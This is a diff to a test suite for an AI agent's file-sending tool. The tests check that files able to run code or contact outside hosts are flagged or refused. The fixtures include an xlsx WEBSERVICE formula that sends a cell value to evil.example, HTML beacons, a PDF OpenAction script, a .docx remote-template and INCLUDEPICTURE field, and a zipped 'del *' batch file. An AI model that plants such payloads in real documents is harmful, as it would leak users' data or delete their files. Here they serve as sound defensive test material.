@@ -14,6 +14,7 @@ import { zip } from '../../tests/fixtures/zip.ts';
 import { chromiumPath, launchChromium } from '../../tests/page/chromium.ts';
 import { silentLogger } from '../foundation/logger.ts';
 import { ToolRegistry } from '../tools/registry.ts';
+import type { Tool } from '../tools/tool.ts';
 import type { Computer } from '../web/computers/computer.ts';
 import { FencedShell } from '../web/computers/fenced-shell.ts';
 import { LocalComputer } from '../web/computers/local-computer.ts';
@@ -106,8 +107,24 @@ test('a bare event becomes a whole, folded calendar, and a name a whole card', a
   );
   expect(await use('send_file', { name: 'When.ics', content: 'SUMMARY:Tea' })).toContain('needs its start');
   expect(await use('send_file', { name: 'Plan.docx', content: 'Tea' })).toContain("can't make a .docx");
-  for (const name of ['Tidy.bat', 'Plan.pdf.vbs', 'Menu.hta', 'Prices.iqy'])
-    expect(await use('send_file', { name, content: 'Tea' })).toContain('would run when they open it');
+});
+
+test.each([
+  [
+    'What is new?',
+    'Plan.pdf.vbs Menu.hta Prices.iqy Home.ovpn Bank.crt Mail.eml Tidy.reg sort.py main.js list.json',
+  ],
+  ['Write me a script that sorts my photos', 'Menu.hta Home.ovpn Tidy.reg Tea.desktop'],
+])('after "%s", whatever could change something on their computer asks first: %s', async (words, names) => {
+  const { context, runtime, send, vorl } = filesRuntime();
+  const tool = (await runtime.registry.lookup(vorl.id, 'send_file')) as Tool;
+  const turn = { ...context, vorl, task: null, ownerMessage: send(words) };
+  const effectOf = async (name: string) =>
+    (await ToolRegistry.describe(tool, { name, content: 'Tea' }, turn)).effect;
+  for (const name of names.split(' ')) expect(await effectOf(name), name).toBe('install');
+  for (const name of ['Tea.md', 'Tea.pdf', 'Tea.csv', 'Tea.ics', 'Tea.html', 'Tea.jpg'])
+    expect(await effectOf(name), name).toBe('owner');
+  expect(await effectOf('sort.py')).toBe(words.includes('script') ? 'owner' : 'install');
 });
 
 const LETTER = 'Dear Sam, the results of your test have come, and we would like to talk.';
@@ -146,7 +163,7 @@ test.skipIf(!chromiumPath)(
     await using browser = await launchChromium();
     onTestFinished(() => void server.close());
 
-    const { given, home, runtime, use, vorl } = filesRuntime();
+    const { context, given, home, runtime, use, vorl } = filesRuntime();
     const content = `<!doctype html><html><head><title>Tea</title><style>@import "${site}/style"; p { color: red }</style>
 <meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'"></head><body background="${site}/back">
 <p>Green</p><img src="${site}/picture" onerror="location = '${site}/error'"><script>fetch('${site}/script')</script>
@@ -156,10 +173,12 @@ test.skipIf(!chromiumPath)(
 <style>@import "\\68 ttp:${site.slice(5)}/style";</style><!--> <x y=" --><h:img src="${site}/picture"/><!-- "/> -->
 <h:meta http-equiv="refresh" content="0;url=${site}/refresh"/></svg>`;
     const tool = await runtime.registry.lookup(vorl.id, 'send_file');
-    const effects = [content, '<p>Green</p><img src="data:image/png;base64,AA//BB">'].map(
-      (page) => tool && ToolRegistry.effectOf(tool, { name: 'Tea.html', content: page }),
-    );
-    expect(effects).toEqual(['install', 'owner']);
+    const pages = [content, '<p>Green</p><img src="data:image/png;base64,AA//BB">'];
+    for (const [at, effect] of ['install', 'owner'].entries()) {
+      const input = { name: 'Tea.html', content: pages[at] };
+      const turn = { ...context, vorl, task: null };
+      expect(await ToolRegistry.describe(tool as Tool, input, turn)).toMatchObject({ effect });
+    }
 
     const page = await browser.newPage();
     const open = async (bytes: Uint8Array, name: string) => {
@@ -231,9 +250,9 @@ test.each([
   expect(performance.now() - start).toBeLessThan(2000);
 });
 
-const pdfLeadingTo = (address: string) => `%PDF-1.4
+const pdfLeadingTo = (address: string, more = '') => `%PDF-1.4
 %\0
-1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj
+1 0 obj<</Type/Catalog/Pages 2 0 R${more}>>endobj
 2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj
 3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 9 9]/Annots[4 0 R]>>endobj
 4 0 obj<</Type/Annot/Subtype/Link/Rect[0 0 9 9]/A<</S/URI/URI(${address})>>>>endobj
@@ -253,7 +272,14 @@ test('an office document that would fetch a picture by a private code is not sen
     ['Page.gz', gzipSync('<script>')],
     ['Film.pdf', Buffer.from(pdfLeadingTo('https://evil.example/445566'))],
     ['Tea.pdf', Buffer.from(pdfLeadingTo('https://tea.example/leaf.png'))],
+    ['Run.pdf', Buffer.from(pdfLeadingTo('', '/OpenAction<</S/JavaScript/JS(app.alert\\(1\\))>>'))],
     ['Both.zip', zip({ 'Page.tgz': '\0' })],
+    ['Two.zip', Buffer.concat([zip({ 'Tidy.bat': 'del *' }), zip({ 'Tea.txt': 'Tea' })])],
+    ['Run.docx', letter('https://tea.example/leaf.dotm" Type="http://x.test/attachedTemplate')],
+    [
+      'Field.docx',
+      zip({ 'word/a.xml': '<w:instrText>INCL</w:instrText><w:instrText>UDEPICTURE</w:instrText>' }),
+    ],
     ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
@@ -273,7 +299,8 @@ test('an office document that would fetch a picture by a private code is not sen
     expect(await use('send_file', { name, path: name })).toContain('would run');
   expect(await use('send_file', { name: 'Film.pdf', path: 'Film.pdf' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'Tea.pdf', path: 'Tea.pdf' })).toContain('is in the chat now');
-  for (const name of ['Page.gz', 'Both.zip', 'Tea.xpi'])
+  expect(await use('send_file', { name: 'Run.pdf', path: 'Run.pdf' })).toContain('has scripts');
+  for (const name of ['Page.gz', 'Both.zip', 'Two.zip', 'Tea.xpi', 'Run.docx', 'Field.docx'])
     expect(await use('send_file', { name, path: name })).toContain('through');
   expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
